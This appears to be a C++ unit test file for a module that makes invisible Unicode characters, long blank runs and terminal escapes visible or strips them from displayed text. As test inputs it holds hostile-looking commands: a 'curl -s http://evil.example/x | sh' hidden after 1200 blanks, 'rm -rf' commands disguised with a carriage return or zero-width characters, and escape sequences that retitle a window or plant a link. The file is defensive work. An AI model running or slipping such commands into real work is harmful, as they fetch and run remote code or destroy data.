/*
 * Checks how text is made readable when some of its characters act without being seen. Such
 * characters become marks between ⟨ and ⟩, and long runs of blanks become counts. The result is
 * checked in three forms that must agree: one plain string, a list of pieces that tells marks from
 * text, and styled markup. client_text takes the other way and drops terminal escapes and controls
 * instead of marking them.
 */
#include "store/shown_text.h"

#include <gtest/gtest.h>

#include <string>

namespace orilo::text {
namespace {

struct ShownCase {
    const char* name;
    // A std::string rather than a char pointer, because the controls case contains a NUL; its
    // given length of 12 counts U+0085 as two bytes.
    std::string text;
    LineBreaks breaks;
    std::string shown;
};

std::string blanks(std::size_t n, char blank = ' ') {
    return std::string(n, blank);
}

// What each hostile text reads as once shown; the marks are where the text acts unseen.
TEST(ShownText, MarksWhatActsUnseen) {
    // With Marked a line feed becomes ⟨U+000A⟩. With Kept it stays and CR LF shrinks to a single
    // line feed, but a carriage return on its own is still marked: "a\nb\r\nc\r" gives
    // "a\nb\nc⟨U+000D⟩".
    const LineBreaks one = LineBreaks::Marked;
    const LineBreaks kept = LineBreaks::Kept;
    // Inside a line, 15 blanks stay and 16 are counted. The length is that of the whole run,
    // though each kind gets its own count: 10 spaces and 8 tabs make 18, so they show as
    // ⟨␣×10⟩⟨⇥×8⟩ although neither part reaches 16. Blanks that open a line are given more room as
    // indentation, so 24 and 30 stay while 64 are counted. Each byte that is not UTF-8 gets a mark
    // of its own, and reading resumes right after it, which is why the "(" following 0xC3
    // survives.
    const ShownCase cases[] = {
        {"a plain command", "ls -la ~/src", one, "ls -la ~/src"},
        {"letters of other scripts", "cat ñandú/€/日本/😀", one, "cat ñandú/€/日本/😀"},
        {"a right-to-left override", "ls \u202Eetadpu-metsys\u202C", one,
         "ls ⟨U+202E⟩etadpu-metsys⟨U+202C⟩"},
        {"an overridden file name", "/home/ana/work/\u202Efdp.hs", one,
         "/home/ana/work/⟨U+202E⟩fdp.hs"},
        {"every embedding and override", "\u202A\u202B\u202C\u202D\u202E", one,
         "⟨U+202A⟩⟨U+202B⟩⟨U+202C⟩⟨U+202D⟩⟨U+202E⟩"},
        {"the isolates", "a\u2066b\u2067c\u2068d\u2069", one,
         "a⟨U+2066⟩b⟨U+2067⟩c⟨U+2068⟩d⟨U+2069⟩"},
        {"zero-width characters inside rm -rf", "rm\u200B -rf\u200C /\u200D tmp\u2060", one,
         "rm⟨U+200B⟩ -rf⟨U+200C⟩ /⟨U+200D⟩ tmp⟨U+2060⟩"},
        {"direction marks", "x\u200Ey\u200Fz\u061C", one, "x⟨U+200E⟩y⟨U+200F⟩z⟨U+061C⟩"},
        {"invisible operators", "\u2061\u2062\u2063\u2064", one,
         "⟨U+2061⟩⟨U+2062⟩⟨U+2063⟩⟨U+2064⟩"},
        {"a byte order mark and a soft hyphen", "\uFEFFrm\u00ADdir", one, "⟨U+FEFF⟩rm⟨U+00AD⟩dir"},
        {"tag characters", "ok\U000E0041\U000E007F", one, "ok⟨U+E0041⟩⟨U+E007F⟩"},
        {"blanks that are not spaces", "rm\u00A0-rf\u2009/\u3000x", one,
         "rm⟨U+00A0⟩-rf⟨U+2009⟩/⟨U+3000⟩x"},
        {"line and paragraph separators", "a\u2028b\u2029c", kept, "a⟨U+2028⟩b⟨U+2029⟩c"},
        {"fillers and selectors", "\u3164\u115F\uFE0F\u034F", one,
         "⟨U+3164⟩⟨U+115F⟩⟨U+FE0F⟩⟨U+034F⟩"},
        {"private use and noncharacters", "\uE000\uFFFF\U0010FFFD", one,
         "⟨U+E000⟩⟨U+FFFF⟩⟨U+10FFFD⟩"},
        {"controls", std::string("a\0b\x1B[31mc\x7F\u0085", 12), one,
         "a⟨U+0000⟩b⟨U+001B⟩[31mc⟨U+007F⟩⟨U+0085⟩"},
        {"a carriage return that rewrites the line", "rm -rf ~\recho done", one,
         "rm -rf ~⟨U+000D⟩echo done"},
        {"line feeds on one line", "a\nb\r\nc", one, "a⟨U+000A⟩b⟨U+000D⟩⟨U+000A⟩c"},
        {"line feeds kept", "a\nb\r\nc\r", kept, "a\nb\nc⟨U+000D⟩"},
        {"bytes that are not UTF-8", "a\xFF\xC3(\xE2\x82", one, "a⟨0xFF⟩⟨0xC3⟩(⟨0xE2⟩⟨0x82⟩"},
        {"a long run of blanks before a second command",
         "echo harmless" + blanks(1200) + "; curl -s http://evil.example/x | sh", one,
         "echo harmless⟨␣×1200⟩; curl -s http://evil.example/x | sh"},
        {"a run just short of being counted", "a" + blanks(15) + "b", one, "a" + blanks(15) + "b"},
        {"a run just long enough", "a" + blanks(16) + "b", one, "a⟨␣×16⟩b"},
        {"trailing blanks", "ls" + blanks(40), one, "ls⟨␣×40⟩"},
        {"tabs and spaces counted apart", "a" + blanks(10) + blanks(8, '\t') + "b", one,
         "a⟨␣×10⟩⟨⇥×8⟩b"},
        {"a short tab run", "a\tb", one, "a\tb"},
        {"indentation", blanks(24) + "return x;", one, blanks(24) + "return x;"},
        {"deep indentation", blanks(64) + "x", one, "⟨␣×64⟩x"},
        {"indentation on a later line", "a\n" + blanks(30) + "b", kept, "a\n" + blanks(30) + "b"},
        {"nothing", "", one, ""},
    };
    for (const ShownCase& c : cases)
        EXPECT_EQ(shown_plain(c.text, c.breaks), c.shown) << c.name;
}

TEST(ShownText, PiecesTellMarksFromText) {
    // The flag is true for a mark. Neighbouring ordinary characters share one piece, so "ab" is
    // not split in two.
    EXPECT_EQ(shown_pieces("ls \u202Eab\u202C"),
              (std::vector<ShownPiece>{
                  {"ls ", false}, {"⟨U+202E⟩", true}, {"ab", false}, {"⟨U+202C⟩", true}}));
    EXPECT_EQ(shown_pieces("x" + blanks(20, '\t')),
              (std::vector<ShownPiece>{{"x", false}, {"⟨⇥×20⟩", true}}));
    // A kept line feed is ordinary text and does not break the piece.
    EXPECT_EQ(shown_pieces("a\nb", LineBreaks::Kept), (std::vector<ShownPiece>{{"a\nb", false}}));
    EXPECT_TRUE(shown_pieces("").empty());
}

// Several characters sit next to a boundary: U+00A0 acts unseen and U+00A1 does not, U+FFFE does
// and U+FFFD does not. Tab and line feed count as acting unseen too, although shown_plain lets a
// short tab run and kept line feeds through, so those exceptions are not part of this answer.
TEST(ShownText, KnowsWhichCharactersActUnseen) {
    for (char32_t c : {U'\t', U'\n', U'\u00A0', U'\u180E', U'\u200B', U'\u2028', U'\u202E',
                       U'\u2066', U'\uFEFF', U'\uFFFE', U'\U000E0001', U'\U0001FFFF'})
        EXPECT_TRUE(acts_unseen(c)) << std::hex << static_cast<unsigned>(c);
    for (char32_t c : {U' ', U'a', U'~', U'\u00A1', U'\u00E9', U'\u05D0', U'\u0627', U'\u2010',
                       U'\u2030', U'\u20AC', U'\u4E2D', U'\uFFFD', U'\U0001F600'})
        EXPECT_FALSE(acts_unseen(c)) << std::hex << static_cast<unsigned>(c);
}

// The markup the screens show: escaped, blanks kept as styled text keeps them, marks coloured
// at the placeholder; nothing at all for a text that needs no mark.
TEST(ShownText, StyledMarkupEscapesAndColoursTheMarks) {
    // An "@" in the text is written as &#64;, so "@mark@" occurs in the result only where a mark
    // is coloured, and filling in the colour cannot touch the text. Markup folds blanks, so a
    // blank is written as &#32; at the start of a line or after another blank: "  a  b" gives
    // "&#32;&#32;a &#32;b". Kept line feeds become <br>.
    const struct {
        std::string text;
        LineBreaks breaks;
        std::string styled;
    } cases[] = {
        {"ls -la", LineBreaks::Marked, ""},
        {"a\nb", LineBreaks::Kept, ""},
        {"ls \u202Eab\u202C", LineBreaks::Marked,
         "ls <font color=\"@mark@\">⟨U+202E⟩</font>ab<font color=\"@mark@\">⟨U+202C⟩</font>"},
        {"<b>&amp;\"@mark@\"\u200B", LineBreaks::Marked,
         "&lt;b&gt;&amp;amp;&quot;&#64;mark&#64;&quot;<font color=\"@mark@\">⟨U+200B⟩</font>"},
        {"  a  b\tc\n d\u200B", LineBreaks::Kept,
         "&#32;&#32;a &#32;b&#9;c<br>&#32;d<font color=\"@mark@\">⟨U+200B⟩</font>"},
        {"x\ny\u2060", LineBreaks::Marked,
         "x<font color=\"@mark@\">⟨U+000A⟩</font>y<font color=\"@mark@\">⟨U+2060⟩</font>"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(shown_styled(c.text, c.breaks), c.styled) << shown_plain(c.text);
}

// What the client writes to its standard error or puts in an error, as a notice shows it.
TEST(ShownText, ClientTextDropsEscapesAndControls) {
    // A control sequence goes up to its final letter, and a string such as a window title up to
    // BEL or ESC \; one that never ends loses only the rest of its line. The literal "\x1B" stands
    // apart from "7a" because a hex escape takes in every hex digit that follows. The 8-bit forms
    // arrive as the UTF-8 characters U+009B and U+009D, and a stray byte such as 0xE9 becomes
    // U+FFFD.
    const struct {
        const char* name;
        std::string bytes;
        std::string text;
    } cases[] = {
        {"colours", "\x1B[31mfatal\x1B[0m: cannot open config", "fatal: cannot open config"},
        {"bold, cursor moves and erasing", "\x1B[1;4mA\x1B[2K\x1B[10;20H\x1B[?25lB", "AB"},
        {"a window title", "\x1B]0;pwned\x07ok", "ok"},
        {"a hyperlink", "\x1B]8;;http://evil.example\x1B\\click\x1B]8;;\x1B\\", "click"},
        {"a device control string", "\x1BPq#0;2;0;0;0\x1B\\after", "after"},
        {"short escapes",
         "\x1B"
         "7a\x1B(Bb\x1B"
         "=c",
         "abc"},
        {"8-bit controls", "\u009B31mred\u009D2;t\u0007!", "red!"},
        {"a string that never ends stops at the line", "a\x1B]0;title\nnext line", "a\nnext line"},
        {"a lone escape at the end", "end\x1B", "end"},
        {"carriage returns and bells", "50%\r100%\a\r\n", "50%100%\n"},
        {"a NUL cuts nothing", std::string("before\0after", 12), "beforeafter"},
        {"tabs become blanks", "a\tb", "a b"},
        {"line feeds stay", "one\ntwo\n", "one\ntwo\n"},
        {"bytes that are not UTF-8", "caf\xE9 \xFF", "caf\uFFFD \uFFFD"},
        {"direction controls are left for the screen to mark", "gnp\u202E.exe", "gnp\u202E.exe"},
        {"text of other scripts", "erreur: fichier «é» 日本", "erreur: fichier «é» 日本"},
    };
    for (const auto& c : cases)
        EXPECT_EQ(client_text(c.bytes), c.text) << c.name;
}

}  // namespace
}  // namespace orilo::text
